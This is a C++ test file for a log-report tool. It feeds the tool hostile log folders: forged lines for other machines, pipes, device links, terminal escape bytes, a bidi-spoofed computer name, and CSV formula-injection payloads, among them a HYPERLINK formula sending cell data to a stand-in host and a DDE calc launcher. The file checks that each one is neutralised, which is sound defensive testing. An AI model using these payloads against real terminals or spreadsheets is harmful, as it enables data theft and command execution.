// Log folders as a machine that its administrator does not control could
// leave them: each case a folder and what the report must say of it. A
// machine's log speaks for its own machine only, however it is given; one
// file under two machines' names speaks for neither, and no log is skipped
// without a word; clocks cannot hide runs; junk and files that are no files
// cannot exhaust or hang the report; nothing in the output runs in a
// terminal or a spreadsheet.

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "log_format/tool_log_line.h"
#include "report/report_main.h"
#include "test_case_name.h"

namespace {

using log_format::RunOutcome;

namespace fs = std::filesystem;

// 2026-12-13T18:00:00Z
constexpr std::int64_t Now = 1797184800;

// Returns text joined times times, empty when times is zero or less; the junk case uses it for
// 2999 junk lines and 1000 empty lines.
std::string Repeated(const std::string& text, int times) {
  std::string out;
  for (int i = 0; i < times; ++i) out += text;
  return out;
}

// A file of the folder (a name with a / is in a folder of it): its content, or
// what stands at its name instead. A link's content is what it leads to: for a
// symbolic link a path, for a hard link the name of an entry made before it.
struct Entry {
  // Relative to the logs folder; a name with a slash is created in a subfolder, which is made
  // first.
  std::string name;
  // For a File, written byte for byte. For a SymbolicLink, the target path, resolved from the
  // link's own folder when relative. For a HardLink, the name within logs of an earlier entry.
  // Unused for Pipe and Folder.
  std::string content;
  // Defaults to File, so a two-field initializer such as {"PC-0001.log", Error} makes a plain
  // file.
  enum Kind { File, Pipe, SymbolicLink, HardLink, Folder } kind = File;
};

// One parameter of the hostile suite: what to put in the logs folder, the command line, the
// --expect file's bytes, the exit status, and the texts that must or must not appear.
struct HostileCase {
  const char* name;
  std::vector<Entry> entries = {};
  // "DIR" stands for the folder, "DIR/x" for a file in it
  std::vector<std::string> arguments = {"DIR"};
  std::string expected = "PC-0001\nPC-0002\n";  // DIR/expected.txt
  // The exit status RunCatalogReport must return; in the table, 0 is for all in order, 1 where
  // something needs attention, and 2 where an input is skipped or refused.
  int status;
  std::vector<std::string> says;        // in standard output or standard error
  std::vector<std::string> never = {};  // in neither
};
// Lets gtest print a failing parameter by its name instead of dumping the struct's bytes.
void PrintTo(const HostileCase& c, std::ostream* out) {
  *out << c.name;
}

// Lines as the tool writes them; what only a hostile machine writes (a name no
// computer has, control bytes, a formula) is such a line with one field
// replaced.
const std::string Error = ToolLogLine("2026-12-13T10:00:00+00:00", "PC-0001", RunOutcome::Error);
// The same time and outcome as Error but for PC-0002, so the two lines differ only in the machine.
const std::string OtherError =
    ToolLogLine("2026-12-13T10:00:00+00:00", "PC-0002", RunOutcome::Error);
// What PC-0001 writes to hide PC-0002's error.
const std::string Forged =
    ToolLogLine("9999-12-31T00:00:00+00:00", "PC-0002", RunOutcome::Completed);
// PC-0001's log carries its own error followed by Forged; PC-0002's carries only its error.
// Credited to PC-0002, the line dated 9999 would be that machine's latest run and read as
// completed, so both cases using these entries require the line refused and no completed count of
// 1.
const std::vector<Entry> Forging = {{"PC-0001.log", Error + Forged}, {"PC-0002.log", OtherError}};

// A line of the given computer and outcome at 10:00 UTC, eight hours before Now, so it is never
// ahead of the clock.
std::string Line(const std::string& computer, RunOutcome outcome) {
  return ToolLogLine("2026-12-13T10:00:00+00:00", computer, outcome);
}

// An Error line whose message field is replaced, putting arbitrary text where a machine chooses
// it.
std::string WithMessage(const std::string& computer, const std::string& message) {
  return WithField(Line(computer, RunOutcome::Error), log_format::MessageField, message);
}

// 1,000 machines in error, in groups of two by message: the lines of a shared
// log that any machine can write.
std::string FakeErrors() {
  std::string lines;
  for (int i = 0; i < 1000; ++i) {
    const std::string number = std::to_string(1000 + i);
    // i / 2 pairs the machines: FAKE-1000 and FAKE-1001 share fake error 100, up to FAKE-1998 and
    // FAKE-1999 with fake error 599, 500 groups in all. With ten groups listed, 490 groups of 980
    // machines remain and FAKE-1019 is the last machine listed. With PC-0001's group first, nine
    // fake groups fit, leaving 491 groups of 982 machines, with FAKE-1017 last.
    lines += WithMessage("FAKE-" + number, "fake error " + std::to_string(100 + i / 2));
  }
  return lines;
}

// A listing of a group without members, as net group saves it.
const std::string EmptyGroupListing =
    "Group name     Domain Computers\r\nComment        All workstations and servers\r\n\r\n"
    "Members\r\n\r\n" +
    std::string(79, '-') + "\r\nThe command completed successfully.\r\n\r\n";

const std::string TurnedName =
    "PC-\xE2\x80\xAE"
    "2400";  // PC-, U+202E, 2400: shows as PC-0042

const HostileCase HostileCases[] = {
    {.name = "a_line_for_another_machine_is_no_run",
     .entries = {{"PC-0001.log",
                  Error +
                      ToolLogLine("9999-12-31T00:00:00+00:00", "PC-0002", RunOutcome::Completed) +
                      ToolLogLine("9999-12-31T00:00:00+00:00", "pc-0001", RunOutcome::Completed)}},
     .arguments = {"--expect", "DIR/expected.txt", "DIR"},
     .status = 1,
     .says = {"PC-0001.log:2: a line of PC-0002 in the log of PC-0001: no machine's run",
              "lines in the wrong file: 1", "unseen             1",
              "clock ahead: latest run dated more than 5 minutes after 2026-12-13T18:00:00Z (1)"}},
    {.name = "a_line_in_the_wrong_file_alone_needs_attention",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2026-12-13T10:00:00+00:00", "PC-0001", RunOutcome::Created) +
                      ToolLogLine("2026-12-13T09:00:00+00:00", "PC-0002", RunOutcome::Created)}},
     .status = 1,
     .says = {"lines in the wrong file: 1", "1 machine seen in 1 line of 1 file"},
     .never = {"clock ahead", "unseen"}},
    {.name = "a_clock_once_ahead_hides_no_later_error",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2099-01-01T00:00:00+00:00", "PC-0001", RunOutcome::Completed) +
                      Error}},
     .status = 1,
     .says = {"error, by message (1 machine)"},
     .never = {"clock ahead"}},
    {.name = "a_clock_ahead_needs_attention",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2026-12-13T18:05:01+00:00", "PC-0001", RunOutcome::Created)}},
     .status = 1,
     .says = {"clock ahead: latest run dated more than 5 minutes after 2026-12-13T18:00:00Z (1)"}},
    {.name = "a_clock_within_the_skew_is_in_order",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2026-12-13T19:05:00+01:00", "PC-0001", RunOutcome::Created)}},
     .status = 0,
     .says = {"1 machine seen"},
     .never = {"clock ahead"}},
    {.name = "junk_is_named_a_few_times_then_counted",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present) +
                      Repeated("junk\n", 2999) + Repeated("\n", 1000)}},
     .status = 1,
     .says = {"PC-0001.log:11: 1 field", "... and 3,989 more lines not understood in ",
              "lines not understood: 3999", "PC-0001.log:3000: 1 field (tab-separated), not 8\n\n"},
     .never = {"PC-0001.log:12:"}},
    {.name = "only_junk_vouches_for_nothing",
     .entries = {{"PC-0001.log", "junk\n"}},
     .status = 1,
     .says = {"no machine seen"}},
    {.name = "an_empty_folder_vouches_for_nothing",
     .status = 1,
     .says = {"0 machines seen", "no machine seen"}},
    {.name = "a_pipe_is_named_and_not_read",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present)},
                 {"PC-0002.log", "", Entry::Pipe}},
     .status = 2,
     .says = {"PC-0002.log is a pipe, not a regular file; skipped", "1 machine seen"}},
    {.name = "a_link_to_a_device_is_named_and_not_read",
     .entries = {{"PC-0002.log", "/dev/zero", Entry::SymbolicLink}},
     .status = 2,
     .says = {"PC-0002.log is a device, not a regular file; skipped"}},
    {.name = "a_folder_named_log_is_named",
     .entries = {{"sub.log", "", Entry::Folder}},
     .status = 2,
     .says = {"sub.log is a folder, not a regular file; skipped"}},
    {.name = "a_pipe_named_directly_is_not_read",
     .entries = {{"PC-0002.log", "", Entry::Pipe}},
     .arguments = {"DIR/PC-0002.log"},
     .status = 2,
     .says = {"PC-0002.log is not a regular file; skipped"}},
    {.name = "a_name_longer_than_a_computer_can_have",
     .entries = {{"shared.log",
                  WithField(ToolLogLine("2026-12-13T10:00:00", "P", RunOutcome::Present),
                            log_format::ComputerField, std::string(16, 'P'))}},
     .arguments = {"--shared", "DIR/shared.log"},
     .status = 1,
     .says = {"shared.log:1: computer name longer than 15 characters"}},
    {.name = "a_name_with_a_character_no_computer_can_have",
     .entries = {{"shared.log",
                  WithField(ToolLogLine("2026-12-13T10:00:00", "P", RunOutcome::Present),
                            log_format::ComputerField, "PC<1>")}},
     .arguments = {"--shared", "DIR/shared.log"},
     .status = 1,
     .says = {"shared.log:1: computer name holds a character no computer name can hold"}},
    {.name = "control_bytes_reach_no_terminal",
     .entries = {{"PC-0001.log",
                  WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Error),
                            log_format::MessageField, "\x1b]0;owned\x07\x1b[2J")},
                 {"PC\x1b[31m.log",
                  ToolLogLine("2026-12-13T10:00:00", "PC-0003", RunOutcome::Present)}},
     .arguments = {"--csv", "-", "DIR"},
     .status = 1,
     .says = {"\\x1b]0;owned\\x07\\x1b[2J", "PC\\x1b[31m.log:1: a line of PC-0003"},
     .never = {"\x1b", "\x07"}},
    {.name = "a_del_reaches_no_terminal_nor_csv",
     .entries = {{"PC-0001.log",
                  WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Error),
                            log_format::MessageField, "Access\x7Fis denied")}},
     .arguments = {"--csv", "-", "DIR"},
     .status = 1,
     .says = {",Access\\x7fis denied,1,\r\n", "  Access\\x7fis denied\n"},
     .never = {"\x7F"}},
    {.name = "a_file_name_with_a_line_break_forges_no_line",
     .entries = {{"X\ncatalog-report: all fine.log",
                  ToolLogLine("2026-12-13T10:00:00", "PC-1", RunOutcome::Present)}},
     .status = 1,
     .says = {"X\\x0acatalog-report: all fine.log:1: a line of PC-1"},
     .never = {"\ncatalog-report: all fine"}},
    {.name = "the_csv_runs_no_formula",
     .entries = {{"PC-0001.log",
                  WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Error),
                            log_format::MessageField, "=HYPERLINK(\"http://x/?\"&A1,\"details\")")},
                 {"-PC.log", WithField(ToolLogLine("2026-12-13T10:00:00", "-PC", RunOutcome::Error),
                                       log_format::MessageField, "@SUM(1)")},
                 {"PC-0003.log",
                  WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0003", RunOutcome::Error),
                            log_format::MessageField, "+1 -1")}},
     .arguments = {"--csv", "-", "DIR"},
     .status = 1,
     .says = {"\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"details\"\")\"", "'-PC,error", ",'@SUM(1),",
              ",'+1 -1,"},
     .never = {",=HYPERLINK", ",@SUM", ",+1"}},
    {.name = "a_last_line_not_understood_hides_no_run",
     .entries = {{"PC-0001.log", Line("PC-0001", RunOutcome::Created) +
                                     WithField(Line("PC-0001", RunOutcome::Error),
                                               log_format::OutcomeField, "failed")}},
     .status = 1,
     .says = {"latest line not understood: latest run unknown (1):\n  PC-0001  ",
              "PC-0001.log:2: outcome is not a known word\n\n"}},
    // A line cut short, or still being written, is no older than the run
    // before it: the same.
    {.name = "a_last_line_cut_short_hides_no_run",
     .entries = {{"PC-0001.log", Line("PC-0001", RunOutcome::Created) + "2026-12-13T11:0"}},
     .arguments = {"--html", "-", "DIR"},
     .status = 1,
     .says = {"latest line not understood: latest run unknown (1):\n  PC-0001  ",
              "<span class=\"stale\">latest line not understood</span>"}},
    {.name = "empty_lines_after_the_latest_run_hide_nothing",
     .entries = {{"PC-0001.log", Line("PC-0001", RunOutcome::Created) + "\r\n\n"}},
     .status = 0,
     .says = {"lines not understood: 2"},
     .never = {"latest line not understood"}},
    // A shared log's last line names no machine that the report can know.
    {.name = "a_shared_log_ending_in_junk",
     .entries = {{"shared.txt", Line("PC-0001", RunOutcome::Created) + "junk\r\n"}},
     .arguments = {"--shared", "DIR/shared.txt"},
     .status = 0,
     .says = {"lines not understood: 1"},
     .never = {"latest line not understood"}},
    {.name = "only_asking_for_the_usage_vouches_for_nothing",
     .entries = {{"PC-0001.log", Line("PC-0001", RunOutcome::UsageAsked)}},
     .status = 1,
     .says = {"only asked for the usage (/?): state unknown (1):\n  PC-0001  last run"}},
    {.name = "a_machine_not_expected_is_listed",
     .entries = {{"PC-0001.log", Line("PC-0001", RunOutcome::Created)},
                 {"PC-0002.log", Line("PC-0002", RunOutcome::Created)},
                 {"ROGUE.log", Line("ROGUE", RunOutcome::Created)}},
     .arguments = {"--expect", "DIR/expected.txt", "--csv", "-", "DIR"},
     .status = 1,
     .says = {"not expected: seen, but not in the --expect list (1):\n  ROGUE  last run",
              "\r\nROGUE,created,", ",1,no\r\n", ",1,yes\r\n"}},
    {.name = "expect_lines_that_give_no_name_are_named",
     .entries = {{"PC-0001.log", Line("PC-0001", RunOutcome::Created)},
                 {"PC-0002.log", Line("PC-0002", RunOutcome::Created)}},
     .arguments = {"--expect", "DIR/expected.txt", "DIR"},
     .expected = "PC-0001\n.PC-0003\n\"\" PC-0004\nPC-0002\n",
     .status = 2,
     .says = {"expected.txt:2: no name before the first '.': write the computer's name",
              "expected.txt:3: an empty name between quotes: write the computer's name",
              "2 machines seen in 2 lines of 2 files, 0 expected but unseen"}},
    {.name = "an_empty_group_listing_names_no_machine",
     .entries = {{"PC-0001.log", Line("PC-0001", RunOutcome::Created)}},
     .arguments = {"--expect", "DIR/expected.txt", "DIR"},
     .expected = EmptyGroupListing,
     .status = 2,
     .says = {"expected.txt names no machine"},
     .never = {"unseen: expected, never reported", "Members", "not expected:"}},
    {.name = "a_page_of_no_machine_vouches_for_nothing",
     .arguments = {"--html", "-", "DIR"},
     .status = 1,
     .says = {"No machine seen: nothing to vouch for."},
     .never = {"Every machine reported"}},
    // The expected machine's error stands first, whatever the groups of
    // machines that the list does not name.
    {.name = "an_expected_machine_is_not_buried",
     .entries = {{"PC-0001.log", Error},
                 {"PC-0002.log", Line("PC-0002", RunOutcome::Created)},
                 {"fakes.txt", FakeErrors()}},
     .arguments = {"--expect", "DIR/expected.txt", "DIR", "--shared", "DIR/fakes.txt"},
     .status = 1,
     .says = {"error, by message (1001 machines):\n       1  " + CreateFileAccessDenied +
                  "\n          PC-0001\n",
              "FAKE-1017", "  ... and 491 more groups of 982 machines: see the CSV or the page\n"}},
    {.name = "groups_past_the_largest_are_counted",
     .entries = {{"fakes.txt", FakeErrors()}},
     .arguments = {"--shared", "DIR/fakes.txt"},
     .status = 1,
     .says = {"error, by message (1000 machines):\n", "FAKE-1019",
              "  ... and 490 more groups of 980 machines: see the CSV or the page\n"},
     .never = {"FAKE-1020"}},
    {.name = "a_name_turned_around_is_not_understood",
     .entries = {{TurnedName + ".log", Line(TurnedName, RunOutcome::Created)},
                 {"PC-0001.log", WithMessage("PC-0001", "run on " + TurnedName)}},
     .arguments = {"--csv", "-", "DIR"},
     .status = 1,
     .says = {"PC-\\u202e2400.log:1: computer name holds a character no computer name can hold",
              "latest run unknown (1):\n  PC-\\u202e2400  /", "run on PC-\\u202e2400"},
     .never = {"\xE2\x80\xAE"}},
    {.name = "c1_and_invisible_characters_reach_no_terminal",
     .entries = {{"PC-0001.log", WithMessage("PC-0001",
                                             "\x9b"
                                             "2J \xC2\x9b"
                                             "2J zero\xE2\x80\x8Bwidth")}},
     .arguments = {"--csv", "-", "DIR"},
     .status = 1,
     .says = {"\\x9b2J \\u009b2J zero\\u200bwidth"},
     .never = {"\x9b", "\xE2\x80\x8B"}},
    // Where ; is the list separator a spreadsheet cuts a cell at each ;.
    {.name = "the_csv_runs_no_formula_after_a_semicolon",
     .entries = {{"PC-0001.log", WithMessage("PC-0001", "x;=cmd|' /C calc'!A0")},
                 {"PC-0002.log", WithMessage("PC-0002",
                                             "\xC2\xA0\xEF\xBC\x9D"
                                             "1+1")}},
     .arguments = {"--csv", "-", "DIR"},
     .status = 1,
     .says = {",\"x;'=cmd|' /C calc'!A0\",",
              ",'\xC2\xA0\xEF\xBC\x9D"
              "1+1,"},
     .never = {"\"x;=cmd", ",\xC2\xA0"}},
    {.name = "a_folder_named_twice_is_read_once",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present)}},
     .arguments = {"DIR", "DIR/"},
     .status = 0,
     .says = {"1 machine seen in 1 line of 1 file"}},
    {.name = "a_file_and_its_folder_are_read_once",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present)}},
     .arguments = {"DIR/PC-0001.log", "DIR"},
     .status = 0,
     .says = {"1 machine seen in 1 line of 1 file"}},
    // However a machine's log reaches the report, it speaks for its machine
    // only: through the shell's wildcard, or named before its folder.
    {.name = "a_machines_log_named_directly_keeps_the_folder_rule",
     .entries = Forging,
     .arguments = {"DIR/PC-0001.log", "DIR/PC-0002.log"},
     .status = 1,
     .says = {"PC-0001.log:2: a line of PC-0002 in the log of PC-0001: no machine's run",
              "error, by message (2 machines)"},
     .never = {"completed          1"}},
    {.name = "a_log_named_before_its_folder_keeps_the_folder_rule",
     .entries = Forging,
     .arguments = {"DIR/PC-0001.log", "DIR"},
     .status = 1,
     .says = {"PC-0001.log:2: a line of PC-0002 in the log of PC-0001: no machine's run",
              "2 machines seen in 2 lines of 2 files"},
     .never = {"completed          1"}},
    {.name = "a_file_of_no_machine_and_not_declared_shared_is_not_read",
     .entries = {{"fleet.txt", Error}, {"all-machines-of-the-site.log", Error}},
     .arguments = {"DIR/fleet.txt", "DIR/all-machines-of-the-site.log"},
     .status = 2,
     .says = {"/fleet.txt: not a machine's log (NAME.log) and not declared a shared log: name it "
              "with --shared ",
              "/all-machines-of-the-site.log: not a machine's log", "0 machines seen"}},
    {.name = "a_shared_log_is_read_when_declared",
     .entries = {{"fleet.txt", Error + OtherError}},
     .arguments = {"--shared", "DIR/fleet.txt"},
     .status = 1,
     .says = {"2 machines seen in 2 lines of 1 file"},
     .never = {"wrong file", "not declared"}},
    {.name = "a_folder_declared_a_shared_log_is_refused",
     .entries = {{"PC-0001.log", Error}},
     .arguments = {"--shared", "DIR"},
     .status = 2,
     .says = {"/logs: a folder, not a shared log file: give a folder as a PATH, without --shared",
              "0 machines seen"}},
    // One file under two names: no one can tell whose it is, and neither
    // machine is blamed for the other's lines.
    {.name = "a_hard_link_under_another_machines_name_is_no_machines_log",
     .entries = {{"PC-0001.log", Error},
                 {"PC-0002.log", OtherError},
                 {"AAA.log", "PC-0002.log", Entry::HardLink}},
     .status = 1,
     .says = {"/AAA.log: the same file as ", "/PC-0002.log: the same file as ",
              "one file under several names: not read, no machine's run (2)",
              "1 machine seen in 1 line of 1 file"},
     .never = {"in the log of AAA", "PC-0001, PC-0002"}},
    {.name = "a_symbolic_link_under_another_machines_name_is_no_machines_log",
     .entries = {{"PC-0002.log", OtherError}, {"AAA.log", "PC-0002.log", Entry::SymbolicLink}},
     .status = 1,
     .says = {"/AAA.log: the same file as ", "/PC-0002.log: the same file as "},
     .never = {"in the log of AAA", "error, by message"}},
    {.name = "a_machines_log_declared_a_shared_log_too_is_no_machines_log",
     .entries = {{"PC-0001.log", Error + Forged}},
     .arguments = {"--shared", "DIR/PC-0001.log", "DIR"},
     .status = 1,
     .says = {"/PC-0001.log: the same file as ", "0 machines seen"},
     .never = {"completed          1"}},
    // Two files of one machine: both named, and both read as its logs.
    {.name = "two_logs_of_one_machine_in_one_folder_are_named",
     .entries = {{"PC-0002.log", OtherError},
                 {"pc-0002.LOG",
                  ToolLogLine("2026-12-13T11:00:00+00:00", "pc-0002", RunOutcome::Completed)}},
     .status = 1,
     .says = {"/PC-0002.log: another log of PC-0002 beside ",
              "/pc-0002.LOG: another log of pc-0002 beside ",
              "several log files for one machine: all read as its logs (2)",
              "1 machine seen in 2 lines of 2 files"}},
    {.name = "two_logs_of_one_machine_in_two_folders_are_named",
     .entries = {{"PC-0002.log", OtherError}, {"b/PC-0002.log", OtherError}},
     .arguments = {"DIR", "DIR/b"},
     .status = 1,
     .says = {"/PC-0002.log: another log of PC-0002 beside ",
              "/b/PC-0002.log: another log of PC-0002 beside "}},
    // The same file twice under its own machine's name is no attack.
    {.name = "one_machines_log_under_its_name_in_two_cases_is_read_once",
     .entries = {{"PC-0001.log",
                  ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present)},
                 {"pc-0001.LOG", "PC-0001.log", Entry::HardLink}},
     .status = 0,
     .says = {"1 machine seen in 1 line of 1 file"},
     .never = {"the same file", "another log"}},
};

// Fixture giving each test a fresh temporary folder, named from the run's random seed and the
// fixture's address. It holds logs for the case's entries, with expected.txt beside it.
class LogFolder : public ::testing::Test {
 protected:
  void SetUp() override {
    folder = fs::temp_directory_path() /
             ("catalog-report-hostile-" +
              std::to_string(::testing::UnitTest::GetInstance()->random_seed()) + "-" +
              std::to_string(reinterpret_cast<std::uintptr_t>(this)));
    // Clears a leftover folder of the same name before recreating it, so a case never sees files
    // from an earlier run.
    fs::remove_all(folder);
    // create_directories makes the folder and its logs subfolder in one call.
    fs::create_directories(folder / "logs");
  }
  // Removes everything the case made, pipes and links included; links are removed themselves, not
  // their targets.
  void TearDown() override { fs::remove_all(folder); }

  // expected.txt lives here, outside logs, so reading DIR never takes it for a log.
  fs::path folder;
};

// Joins the fixture with HostileCase parameters; GetParam yields the current case.
class HostileFolder : public LogFolder, public ::testing::WithParamInterface<HostileCase> {};

TEST_P(HostileFolder, TheReportSaysWhatItFound) {
  const HostileCase& c = GetParam();
  const fs::path logs = folder / "logs";
  // Entries are made in list order, so a hard link's target must come earlier in the list.
  for (const Entry& entry : c.entries) {
    const fs::path path = logs / entry.name;
    // Makes subfolders for names such as b/PC-0002.log; for names directly in logs the folder
    // already exists.
    fs::create_directories(path.parent_path());
    switch (entry.kind) {
      case Entry::File:
        // Binary mode keeps \r\n and every other byte as given. The temporary stream is flushed
        // and closed at the end of the statement, before the report runs.
        std::ofstream(path, std::ios::binary) << entry.content;
        break;
      case Entry::Pipe:
        // A named pipe that nobody writes to: opening it for reading would block, so the report is
        // expected to name it and leave it unread.
        ASSERT_EQ(mkfifo(path.c_str(), 0600), 0);
        break;
      case Entry::SymbolicLink:
        // The link stores content unchanged: PC-0002.log resolves within logs, while /dev/zero is
        // absolute.
        fs::create_symlink(entry.content, path);
        break;
      case Entry::HardLink:
        // Both names then share one file, which the report must tell apart from two machines'
        // logs.
        fs::create_hard_link(logs / entry.content, path);
        break;
      case Entry::Folder:
        // A folder whose name ends in .log, holding a valid log of PC-9; the report must name it
        // as a folder, not a regular file.
        fs::create_directories(path);
        std::ofstream(path / "PC-9.log")
            << ToolLogLine("2026-12-13T10:00:00", "PC-9", RunOutcome::Present);
        break;
    }
  }
  // Written for every case, even when --expect is not given, so cases differ only in their
  // arguments.
  std::ofstream(folder / "expected.txt", std::ios::binary) << c.expected;
  std::vector<std::string> arguments;
  // Maps placeholders to real paths; "DIR/expected.txt" must be tested before the general DIR/
  // prefix, which would otherwise place it inside logs.
  for (const std::string& argument : c.arguments) {
    if (argument == "DIR") {
      arguments.push_back(logs.string());
    } else if (argument == "DIR/") {
      // The same folder with a trailing slash, so the twice-named case gets two spellings of one
      // path.
      arguments.push_back(logs.string() + "/");
    } else if (argument == "DIR/expected.txt") {
      arguments.push_back((folder / "expected.txt").string());
    } else if (argument.rfind("DIR/", 0) == 0) {
      // substr(4) drops "DIR/" and keeps any deeper path, such as b.
      arguments.push_back((logs / argument.substr(4)).string());
    } else {
      // Options and other words pass through unchanged.
      arguments.push_back(argument);
    }
  }
  ReportStreams streams;
  // Now fixes the report's clock, so clock-ahead results never depend on when the test runs; on a
  // wrong status both streams are printed.
  EXPECT_EQ(RunCatalogReport(arguments, Now, streams), c.status) << streams.out << streams.err.text;
  // says and never are checked against both streams joined, so a case need not know which stream a
  // text goes to.
  const std::string said = streams.out + streams.err.text;
  for (const std::string& text : c.says) {
    // Substring search: each text may appear anywhere, any number of times.
    EXPECT_NE(said.find(text), std::string::npos) << "says " << text << "\n" << said;
  }
  for (const std::string& text : c.never) {
    // Each never text, such as a raw escape byte, must be absent from both streams.
    EXPECT_EQ(said.find(text), std::string::npos) << "never says " << text << "\n" << said;
  }
}

// One instance per HostileCases entry, with CaseName as the name generator.
INSTANTIATE_TEST_SUITE_P(Folders, HostileFolder, ::testing::ValuesIn(HostileCases), CaseName());

// An --expect file as Windows tools save it: every expected machine is seen.
struct ExpectCase {
  // name names the instance; bytes are written unchanged as expected.txt.
  const char* name;
  std::string bytes;
};
// As for HostileCase, prints only the name.
void PrintTo(const ExpectCase& c, std::ostream* out) {
  *out << c.name;
}

// Prefixes the byte order mark for the chosen order, then widens each byte to two with a zero
// byte, which yields correct UTF-16 only for ASCII text such as Names.
std::string Utf16(const std::string& text, bool big_endian) {
  std::string bytes = big_endian ? "\xFE\xFF" : "\xFF\xFE";
  for (const char c : text) {
    // Big-endian puts the zero high byte first; little-endian puts it second.
    bytes += big_endian ? std::string{'\0', c} : std::string{c, '\0'};
  }
  return bytes;
}

class ExpectFile : public LogFolder, public ::testing::WithParamInterface<ExpectCase> {};

// Both expected names with Windows line ends; each encoding case wraps these same bytes.
const std::string Names = "PC-0001\r\nPC-0002\r\n";

// Every case names PC-0001 and PC-0002 in some form: quoted, after comments or blanks, as a DNS
// name whose part before the first dot is the name, or as a net group listing whose members end in
// $. Each must count both as expected and seen.
const ExpectCase ExpectCases[] = {
    {"plain", Names},
    {"utf8_with_byte_order_mark", "\xEF\xBB\xBF" + Names},
    {"utf16_little_endian", Utf16(Names, false)},
    {"utf16_big_endian", Utf16(Names, true)},
    {"quoted_names", "\"PC-0001\"\n\"PC-0002\"\n"},
    {"quote_never_closed", "\"# the lab\n\"PC-0001 # by the door\nPC-0002\n"},
    {"comments_and_blanks", "# the lab\n  PC-0001   # by the door\n\tPC-0002\t\n\n"},
    {"dns_names", "pc-0001.corp.example\nPC-0002.corp.example.\n"},
    {"dns_names_with_blanks_before_the_dot", "pc-0001 .corp.example\nPC-0002\t.corp\n"},
    {"net_group_listing",
     "Group name     Domain Computers\r\n\r\nMembers\r\n\r\n" + std::string(79, '-') +
         "\r\nPC-0001$                 PC-0002$\r\nThe command completed successfully.\r\n"},
};

// Both expected machines write a log, so a name read wrongly from the file shows as expected but
// unseen and breaks the summary checked below.
TEST_P(ExpectFile, EveryExpectedMachineIsSeen) {
  const ExpectCase& c = GetParam();
  std::ofstream(folder / "logs" / "PC-0001.log", std::ios::binary)
      << ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present);
  std::ofstream(folder / "logs" / "PC-0002.log", std::ios::binary)
      << ToolLogLine("2026-12-13T10:00:00", "PC-0002", RunOutcome::Created);
  std::ofstream(folder / "expected.txt", std::ios::binary) << c.bytes;
  ReportStreams streams;
  const std::vector<std::string> arguments = {"--expect", (folder / "expected.txt").string(),
                                              (folder / "logs").string()};
  // Status 0: nothing needs attention once both names are read.
  EXPECT_EQ(RunCatalogReport(arguments, Now, streams), 0) << streams.out << streams.err.text;
  // The count of 0 expected but unseen is what shows that both names were read from the file.
  EXPECT_NE(streams.out.find("2 machines seen in 2 lines of 2 files, 0 expected but unseen"),
            std::string::npos)
      << streams.out;
}

INSTANTIATE_TEST_SUITE_P(Encodings, ExpectFile, ::testing::ValuesIn(ExpectCases), CaseName());

}  // namespace
